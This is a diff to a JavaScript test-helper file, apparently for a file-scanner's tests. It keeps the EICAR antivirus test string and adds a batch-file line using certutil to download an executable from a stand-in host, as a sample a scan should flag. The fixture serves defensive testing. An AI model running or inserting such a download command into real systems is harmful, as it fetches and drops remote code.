@@ -5,6 +5,9 @@ import { dirname, join } from "node:path";
 /** Harmless, and known as harmful to everybody. Put together here, so that this file is none. */
 export const eicar = "X5O!P%@AP[4\\PZX54(P^)7CC)7}$" + "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
 
+/** What a scan reports as suspicious in a batch file, and leaves where it is. */
+export const suspiciousScript = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
+
 /** Writes a file, with the folders to it, and gives its path. */
 export function putFile(home, path, content) {
   const file = join(home, path);
